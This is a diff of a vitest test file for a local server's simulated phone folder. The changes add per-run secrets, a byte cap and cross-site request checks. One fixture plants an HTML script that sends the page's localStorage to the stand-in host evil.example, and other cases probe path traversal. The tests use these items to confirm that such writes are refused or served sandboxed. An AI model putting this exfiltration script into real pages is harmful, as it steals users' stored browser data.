@@ -1,9 +1,10 @@
 // @vitest-environment node
-// The simulated phone's data folder keeps the phone's folder rules and never reaches outside
-// its run's folder.
+// The simulated phone's data folder keeps the phone's folder rules, never reaches outside its
+// run's folder, and takes writes only from the page that made the run.
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { startServer } from '../server';
-import type { DeviceFsReply, DeviceFsRequest } from '../../../platform/simulated/deviceFolderProtocol';
+import { RUN_BYTE_CAP } from './simulatedDevice';
+import { SECRET_HEADER, type DeviceFsReply, type DeviceFsRequest, type DeviceRun } from '../../../platform/simulated/deviceFolderProtocol';
 
 let server: Awaited<ReturnType<typeof startServer>>;
 
@@ -12,18 +13,25 @@ beforeAll(async () => {
 });
 afterAll(() => server.close());
 
-let runCount = 0;
-function newRun(): string {
-  runCount += 1;
-  return `test-run-${runCount}`;
+async function newRun(): Promise<DeviceRun> {
+  const r = await fetch(`${server.url}sim-device/runs`, { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: '{}' });
+  expect(r.status).toBe(200);
+  expect(r.headers.get('cache-control')).toBe('no-store');
+  return (await r.json()) as DeviceRun;
 }
 
-async function op(run: string, request: DeviceFsRequest): Promise<DeviceFsReply> {
-  const r = await fetch(`${server.url}sim-device/${run}/fs`, { method: 'POST', body: JSON.stringify(request) });
+function post(run: string, body: string, headers: Record<string, string>): Promise<Response> {
+  return fetch(`${server.url}sim-device/${run}/fs`, { method: 'POST', headers, body });
+}
+
+async function op(run: DeviceRun, request: DeviceFsRequest): Promise<DeviceFsReply> {
+  const r = await post(run.run, JSON.stringify(request), { 'Content-Type': 'application/json', [SECRET_HEADER]: run.secret });
   return (await r.json()) as DeviceFsReply;
 }
 
 const b64 = (text: string) => Buffer.from(text).toString('base64');
+const write = (path: string, text: string): DeviceFsRequest => ({ op: 'writeMany', files: [{ path, base64: b64(text) }] });
+const data = (run: string, path: string) => fetch(`${server.url}sim-device/${run}/data/${path}`);
 
 describe('simulated device folder', () => {
   it.each<[string, DeviceFsRequest[], DeviceFsRequest, Partial<DeviceFsReply>]>([
@@ -31,39 +39,84 @@ describe('simulated device folder', () => {
     ['a folder needs its parent', [], { op: 'mkdir', path: 'a/b' }, { ok: false, code: 1 }],
     ['the platform may make the parents', [], { op: 'mkdir', path: 'a/b', parents: true }, { ok: true }],
     ['a file needs its folder', [], { op: 'touch', path: 'none/f.txt' }, { ok: false, code: 1 }],
-    ['a folder with content is not removed alone', [{ op: 'writeMany', files: [{ path: 'box/f', base64: b64('1') }] }], { op: 'remove', path: 'box' }, { ok: false, code: 9 }],
-    ['a file is not removed recursively', [{ op: 'writeMany', files: [{ path: 'f', base64: b64('1') }] }], { op: 'removeRecursively', path: 'f' }, { ok: false, code: 11 }],
+    ['a folder with content is not removed alone', [write('box/f', '1')], { op: 'remove', path: 'box' }, { ok: false, code: 9 }],
+    ['a file is not removed recursively', [write('f', '1')], { op: 'removeRecursively', path: 'f' }, { ok: false, code: 11 }],
     ['a path out of the folder is refused', [], { op: 'mkdir', path: '../escape', parents: true }, { ok: false, code: 2 }],
     ['the data folder itself stays', [], { op: 'removeRecursively', path: '' }, { ok: false, code: 9 }],
-    ['a folder moves to a free name', [{ op: 'writeMany', files: [{ path: 'a/f', base64: b64('1') }] }], { op: 'move', from: 'a', to: 'b' }, { ok: true, node: { name: 'b', kind: 'dir', size: 0 } }],
-    ['a move onto an existing name is refused', [{ op: 'writeMany', files: [{ path: 'a/f', base64: b64('1') }, { path: 'b/g', base64: b64('2') }] }], { op: 'move', from: 'a', to: 'b' }, { ok: false, code: 12 }],
-    ['a move out of the folder is refused', [{ op: 'writeMany', files: [{ path: 'a/f', base64: b64('1') }] }], { op: 'move', from: 'a', to: '../a' }, { ok: false, code: 2 }],
+    ['a folder moves to a free name', [write('a/f', '1')], { op: 'move', from: 'a', to: 'b' }, { ok: true, node: { name: 'b', kind: 'dir', size: 0 } }],
+    ['a move onto an existing name is refused', [write('a/f', '1'), write('b/g', '2')], { op: 'move', from: 'a', to: 'b' }, { ok: false, code: 12 }],
+    ['a move out of the folder is refused', [write('a/f', '1')], { op: 'move', from: 'a', to: '../a' }, { ok: false, code: 2 }],
   ])('%s', async (_name, before, request, expected) => {
-    const run = newRun();
+    const run = await newRun();
     for (const b of before) await op(run, b);
     expect(await op(run, request)).toMatchObject(expected);
   });
 
   it('serves a written file by address with its content type and lists folders', async () => {
-    const run = newRun();
-    await op(run, { op: 'writeMany', files: [{ path: 'app/code2/www/app/x.js', base64: b64('window.x = 1;') }] });
-    const r = await fetch(`${server.url}sim-device/${run}/data/app/code2/www/app/x.js`);
+    const run = await newRun();
+    await op(run, write('app/code2/www/app/x.js', 'window.x = 1;'));
+    const r = await data(run.run, 'app/code2/www/app/x.js');
     expect(r.status).toBe(200);
     expect(r.headers.get('content-type')).toMatch(/javascript/);
     expect(await r.text()).toBe('window.x = 1;');
     expect(await op(run, { op: 'list', path: 'app' })).toEqual({ ok: true, nodes: [{ name: 'code2', kind: 'dir', size: 0 }] });
-    expect((await fetch(`${server.url}sim-device/${run}/data/..%2F..%2Fpackage.json`)).status).toBe(404);
-    expect((await fetch(`${server.url}sim-device/${newRun()}/data/app/code2/www/app/x.js`)).status).toBe(404);
+    expect((await data(run.run, '..%2F..%2Fpackage.json')).status).toBe(404);
+    expect((await data((await newRun()).run, 'app/code2/www/app/x.js')).status).toBe(404);
   });
 
-  it('refuses a run id that is no plain name', async () => {
-    const r = await fetch(`${server.url}sim-device/a.b/fs`, { method: 'POST', body: JSON.stringify({ op: 'stat', path: '' }) });
-    expect(r.status).toBe(404);
-  });
+  it('keeps each run below its byte cap and counts overwritten and removed files back', async () => {
+    const run = await newRun();
+    const quarter = 'x'.repeat(RUN_BYTE_CAP / 4);
+    for (const n of [1, 2, 3, 4]) expect(await op(run, write(`a/${n}`, quarter))).toEqual({ ok: true });
+    expect(await op(run, write('a/1', quarter))).toEqual({ ok: true });
+    expect(await op(run, write('b/one-byte', 'x'))).toMatchObject({ ok: false, code: 10 });
+    expect((await op(run, { op: 'stat', path: 'b' })).ok).toBe(false);
+    expect(await op(run, { op: 'removeRecursively', path: 'a' })).toEqual({ ok: true });
+    expect(await op(run, write('b/one-byte', 'x'))).toEqual({ ok: true });
+  }, 30_000);
 
   it('serves the simulated bridge where the phone keeps its bridge script', async () => {
     const r = await fetch(`${server.url}www/phonebridge.js`);
     expect(r.headers.get('content-type')).toMatch(/javascript/);
     expect(await r.text()).toMatch(/ZyvPhoneBridge/);
   }, 30_000);
+});
+
+describe('other sites and the simulated device', () => {
+  const planted = write('x.html', '<script>fetch("https://evil.example/?" + JSON.stringify(localStorage))</script>');
+
+  it.each<[string, (run: DeviceRun) => Promise<Response>, number]>([
+    ['a cross-site form post (text/plain, no secret)', (run) => post(run.run, JSON.stringify(planted), { 'Content-Type': 'text/plain', Origin: 'https://evil.example' }), 403],
+    ['a form post carrying the secret but no JSON type', (run) => post(run.run, JSON.stringify(planted), { 'Content-Type': 'text/plain', [SECRET_HEADER]: run.secret }), 415],
+    ['a JSON request with a wrong secret', (run) => post(run.run, JSON.stringify(planted), { 'Content-Type': 'application/json', [SECRET_HEADER]: `${run.secret.slice(1)}x` }), 403],
+    ["another run's secret", async (run) => post(run.run, JSON.stringify(planted), { 'Content-Type': 'application/json', [SECRET_HEADER]: (await newRun()).secret }), 403],
+  ])('refuses %s and creates no file', async (_name, send, status) => {
+    const run = await newRun();
+    const r = await send(run);
+    expect(r.status).toBe(status);
+    expect((await data(run.run, 'x.html')).status).toBe(404);
+  });
+
+  it.each([
+    ['a run that was never made', 'run-unknown'],
+    ['a run id that is no plain name', 'a.b'],
+  ])('refuses %s', async (_name, id) => {
+    const r = await post(id, JSON.stringify({ op: 'mkdir', path: 'x' }), { 'Content-Type': 'application/json', [SECRET_HEADER]: 'anything' });
+    expect(r.status).toBe(404);
+    expect((await data(id, 'x')).status).toBe(404);
+  });
+
+  it('makes a run only for a JSON request', async () => {
+    const r = await fetch(`${server.url}sim-device/runs`, { method: 'POST', headers: { 'Content-Type': 'text/plain' }, body: '{}' });
+    expect(r.status).toBe(415);
+  });
+
+  it('serves a stored page sandboxed, so it cannot run as the app', async () => {
+    const run = await newRun();
+    expect(await op(run, planted)).toEqual({ ok: true });
+    const r = await data(run.run, 'x.html');
+    expect(r.status).toBe(200);
+    expect(r.headers.get('content-security-policy')).toBe('sandbox');
+    expect(r.headers.get('x-content-type-options')).toBe('nosniff');
+  });
 });
